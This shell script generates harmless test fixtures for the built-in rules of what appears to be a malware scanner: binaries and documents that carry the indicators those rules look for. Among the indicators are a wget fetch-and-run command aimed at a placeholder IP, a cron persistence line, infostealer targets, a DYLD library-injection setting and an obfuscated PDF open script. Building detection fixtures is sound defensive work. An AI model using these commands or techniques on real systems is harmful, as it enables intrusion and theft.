#!/bin/sh
# Regenerates the rule fixtures of builtin_rules_fixtures_test.cpp: harmless
# programs and documents that merely carry the strings, imports, load commands
# or parts a built-in rule looks for. None of them does anything when run.
# Needs Debian's gcc, binutils, gcc-mingw-w64-x86-64, clang + lld (14), zip,
# libreoffice-writer and python3-pikepdf.
# Usage: sh make.sh   (run from any folder; writes beside itself)
set -eu
here=$(cd "$(dirname "$0")" && pwd)
PATH=/usr/lib/llvm-14/bin:$PATH
work=$(mktemp -d)
trap 'rm -rf "$work"' EXIT
cd "$work"

# $1 seeded random bytes (seed $2) stand in for encrypted or compressed payloads.
random() { /usr/bin/python3 -c "
import random, sys; r = random.Random($2)
sys.stdout.buffer.write(bytes(r.randrange(256) for _ in range($1)))"; }
# A C array definition (declarator $1) of $2 seeded random bytes (seed $3).
c_array() { /usr/bin/python3 -c "
import random; r = random.Random($3)
print('$1 = {' + ','.join(str(r.randrange(256)) for _ in range($2)) + '};')"; }

## PE (mingw-w64)

# Imports for injection, services + registry, and keyboard capture; called
# only behind a condition that never holds.
cat > pe_imports.c <<'SRC'
#include <windows.h>
int main(int argc, char **argv) {
  if (argc != 99) return 0;
  HANDLE p = OpenProcess(PROCESS_ALL_ACCESS, FALSE, 1);
  void *m = VirtualAllocEx(p, 0, 16, MEM_COMMIT, PAGE_READWRITE);
  WriteProcessMemory(p, m, argv[0], 1, 0);
  CreateRemoteThread(p, 0, 0, 0, 0, 0, 0);
  CreateServiceA(0, "x", "x", 0, 0, 0, 0, "x", 0, 0, 0, 0, 0);
  RegSetValueExA(0, "x", 0, REG_SZ, 0, 0);
  SetWindowsHookExA(WH_KEYBOARD_LL, 0, 0, 0);
  return GetAsyncKeyState(1) + (GetForegroundWindow() != 0);
}
SRC
x86_64-w64-mingw32-gcc -O2 -s pe_imports.c -o pe-imports.exe -ladvapi32 -luser32

# Strings of the binary-string families: sandbox checks, credential tools,
# injection names, a ransom phrase, many URLs on a risky TLD, a miner and an
# infostealer's targets.
cat > pe_strings.c <<'SRC'
#include <stdio.h>
static const char *const words[] = {
  "VBoxService", "mimikatz", "WriteProcessMemory", "Your files have been encrypted",
  "stratum+tcp://pool.example.com:3333", "Login Data", "wallet.dat",
  "http://c01.example.xyz/a", "http://c02.example.xyz/a", "http://c03.example.xyz/a", "http://c04.example.xyz/a",
  "http://c05.example.xyz/a", "http://c06.example.xyz/a", "http://c07.example.xyz/a", "http://c08.example.xyz/a",
  "http://c09.example.xyz/a", "http://c10.example.xyz/a", "http://c11.example.xyz/a", "http://c12.example.xyz/a",
  "http://c13.example.xyz/a", "http://c14.example.xyz/a", "http://c15.example.xyz/a", "http://c16.example.xyz/a",
  "http://c17.example.xyz/a", "http://c18.example.xyz/a", "http://c19.example.xyz/a", "http://c20.example.xyz/a",
};
int main(int argc, char **argv) { if (argc > 1 && argc < 29) puts(words[argc - 1]); return 0; }
SRC
x86_64-w64-mingw32-gcc -O2 -s pe_strings.c -o pe-strings.exe

# One import, no C runtime, a zero build timestamp and a large random overlay.
cat > pe_tiny.c <<'SRC'
#include <windows.h>
void start(void) { ExitProcess(0); }
SRC
x86_64-w64-mingw32-gcc -O2 -s -nostdlib -e start -Wl,--no-insert-timestamp pe_tiny.c -o tiny.exe -lkernel32
{ cat tiny.exe; random 98304 1; } > pe-tiny-overlay.exe

# A TLS callback in a program whose data section carries a packer's name.
cat > pe_tls.c <<'SRC'
#include <windows.h>
static void NTAPI on_tls(PVOID h, DWORD reason, PVOID r) { (void)h; (void)reason; (void)r; }
__attribute__((section(".CRT$XLB"))) PIMAGE_TLS_CALLBACK tls_callback = on_tls;
int main(void) { return 0; }
SRC
x86_64-w64-mingw32-gcc -O2 -s pe_tls.c -o tls.exe
x86_64-w64-mingw32-objcopy --rename-section .data=.aspack tls.exe pe-tls-packed.exe

# A large writable data section of random bytes.
c_array 'unsigned char blob[]' 70000 2 > pe_data.c
echo 'int main(int argc, char **argv) { return blob[argc]; }' >> pe_data.c
x86_64-w64-mingw32-gcc -O2 -s pe_data.c -o pe-encrypted-data.exe

## ELF (gcc, binutils)

# Strings of the Linux bot families: an embedded systemd unit with a self
# copy, a cron line and target, a busybox download and a kernel thread name.
cat > elf_strings.c <<'SRC'
#include <stdio.h>
static const char *const words[] = {
  "[Unit]\nDescription=helper\n[Service]\nExecStart=/usr/local/bin/helper\n[Install]\nWantedBy=multi-user.target\n",
  "/proc/self/exe", "*/5 * * * * /tmp/.helper", "/etc/crontab",
  "cd /tmp; wget http://192.0.2.1/x; chmod +x x; ./x", "/bin/busybox", "[kworker/0:1]",
};
int main(int argc, char **argv) { if (argc > 1 && argc < 9) puts(words[argc - 1]); return 0; }
SRC
gcc -O2 -s elf_strings.c -o elf-strings

# Section names of the packer; no packing.
echo 'int main(void) { return 0; }' > elf_tiny.c
gcc -O2 -s elf_tiny.c -o elf-tiny
objcopy --rename-section .text=UPX1 --rename-section .bss=UPX0 elf-tiny elf-upx-names

# No section header table, as hand-trimmed or packed programs ship: no tool
# here writes that, so the header fields are cleared (e_shoff, e_shnum, e_shstrndx).
/usr/bin/python3 -c "
import struct
b = bytearray(open('elf-tiny', 'rb').read())
struct.pack_into('<Q', b, 0x28, 0); struct.pack_into('<HHH', b, 0x3A, 0, 0, 0)
open('elf-no-sections', 'wb').write(b)"

# A large random read-only array: a near-random section in a near-random file.
c_array 'const unsigned char blob[]' 100000 3 > elf_data.c
echo 'int main(int argc, char **argv) { return blob[argc]; }' >> elf_data.c
gcc -O2 -s elf_data.c -o elf-random-data

## Mach-O (clang, ld64.lld; a text stub stands in for the system library)
cat > libSystem.tbd <<'TBD'
--- !tapi-tbd
tbd-version: 4
targets: [ x86_64-macos ]
install-name: '/usr/lib/libSystem.B.dylib'
current-version: 1311
exports:
  - targets: [ x86_64-macos ]
    symbols: [ _mprotect, _dlopen, _puts, dyld_stub_binder ]
...
TBD
echo 'int hook(void) { return 1; }' > hook.c
clang -target x86_64-apple-macos11 -c hook.c -o hook.o
ld64.lld -arch x86_64 -platform_version macos 11.0 11.0 -dylib -install_name /tmp/libhook.dylib \
  -o libhook.dylib hook.o libSystem.tbd

# A loader: writable+executable data, mprotect and dlopen, and a library
# loaded from /tmp.
cat > loader.c <<'SRC'
#include <stddef.h>
int mprotect(void *, size_t, int);
void *dlopen(const char *, int);
int hook(void);
int main(int argc, char **argv) {
  if (argc == 99) { mprotect(argv, 16, 7); dlopen(argv[1], 1); }
  return hook();
}
SRC
clang -target x86_64-apple-macos11 -c loader.c -o loader.o
ld64.lld -arch x86_64 -platform_version macos 11.0 11.0 -o macho-loader loader.o libSystem.tbd libhook.dylib \
  -segprot __DATA rwx rwx

# Code that is random bytes (never run), an encryption command, spare header room.
random 8192 4 > blob.bin
printf '.section __TEXT,__text\n.globl _payload\n_payload:\n.incbin "blob.bin"\n' > payload.s
clang -target x86_64-apple-macos11 -c payload.s -o payload.o
ld64.lld -arch x86_64 -platform_version macos 11.0 11.0 -dylib -install_name @rpath/libpayload.dylib \
  -encryptable -headerpad 0x400 -o payload.dylib payload.o libSystem.tbd
cp payload.dylib macho-random-text.dylib
# The loader commands no linker here writes: a crypt id, DYLD_ environment, entitlements.
/usr/bin/python3 "$here/add_load_command.py" payload.dylib macho-encrypted.dylib crypt-on
/usr/bin/python3 "$here/add_load_command.py" payload.dylib macho-dyld-env.dylib dyld-env \
  DYLD_INSERT_LIBRARIES=/tmp/libhook.dylib
/usr/bin/python3 -c "
import plistlib
plistlib.dump({'com.apple.security.cs.disable-library-validation': True,
               'com.apple.security.cs.allow-unsigned-executable-memory': True},
              open('ent.plist', 'wb'), fmt=plistlib.FMT_XML)"
/usr/bin/python3 "$here/add_load_command.py" payload.dylib macho-entitled.dylib sign ent.plist

## Documents
# A Writer text with a formula object, saved as Word 97: the formula becomes an
# embedded OLE object under ObjectPool.
cat > formula.fodt <<'FODT'
<?xml version="1.0" encoding="UTF-8"?>
<office:document xmlns:office="urn:oasis:names:tc:opendocument:xmlns:office:1.0"
 xmlns:text="urn:oasis:names:tc:opendocument:xmlns:text:1.0"
 xmlns:draw="urn:oasis:names:tc:opendocument:xmlns:drawing:1.0"
 xmlns:svg="urn:oasis:names:tc:opendocument:xmlns:svg-compatible:1.0"
 xmlns:math="http://www.w3.org/1998/Math/MathML"
 office:version="1.3" office:mimetype="application/vnd.oasis.opendocument.text">
 <office:body><office:text><text:p>Formula:
  <draw:frame draw:name="f" text:anchor-type="as-char" svg:width="1cm" svg:height="0.5cm"><draw:object>
   <math:math><math:semantics><math:mrow><math:mi>a</math:mi><math:mo>+</math:mo><math:mi>b</math:mi></math:mrow>
   <math:annotation encoding="StarMath 5.0">a + b</math:annotation></math:semantics></math:math>
  </draw:object></draw:frame></text:p></office:text></office:body>
</office:document>
FODT
soffice --headless -env:UserInstallation=file://$work/lo --convert-to doc:"MS Word 97" formula.fodt >/dev/null 2>&1
cp formula.doc ole-embedded.doc

# A Word package carrying a Windows program among its parts.
cp "$here/../format/hello.docx" docx-with-exe.docx
mkdir -p word/embeddings && cp tiny.exe word/embeddings/oleObject1.bin
zip -q docx-with-exe.docx word/embeddings/oleObject1.bin

# The macro workbook of the zip fixtures plus a link to a remote workbook.
cp "$here/../zip/macro.xlsm" xlsm-external.xlsm
mkdir -p xl/_rels
cat > xl/_rels/workbook.xml.rels <<'RELS'
<?xml version="1.0" encoding="UTF-8" standalone="yes"?>
<Relationships xmlns="http://schemas.openxmlformats.org/package/2006/relationships"><Relationship Id="rId9" Type="http://schemas.openxmlformats.org/officeDocument/2006/relationships/externalLinkPath" Target="http://a.example/book.xlsx" TargetMode="External"/></Relationships>
RELS
zip -q xlsm-external.xlsm xl/_rels/workbook.xml.rels

# A PDF whose opening script hides behind eval, unescape and fromCharCode; the
# script sits in a plain stream, as a literal string would escape its brackets.
/usr/bin/python3 -c "
import pikepdf
pdf = pikepdf.new()
pdf.add_blank_page()
js = 'var s = unescape(\"%61%70%70\"); eval(String.fromCharCode(97,112,112,46,97,108,101,114,116,40,49,41));'
pdf.Root.OpenAction = pikepdf.Dictionary(S=pikepdf.Name.JavaScript, JS=pikepdf.Stream(pdf, js.encode()))
pdf.save('pdf-obfuscated.pdf', static_id=True, compress_streams=False)"

for f in pe-imports.exe pe-strings.exe pe-tiny-overlay.exe pe-tls-packed.exe pe-encrypted-data.exe \
  elf-strings elf-upx-names elf-no-sections elf-random-data macho-loader macho-random-text.dylib \
  macho-encrypted.dylib macho-dyld-env.dylib macho-entitled.dylib ole-embedded.doc docx-with-exe.docx \
  xlsm-external.xlsm pdf-obfuscated.pdf; do
  cp "$f" "$here/$f"
done
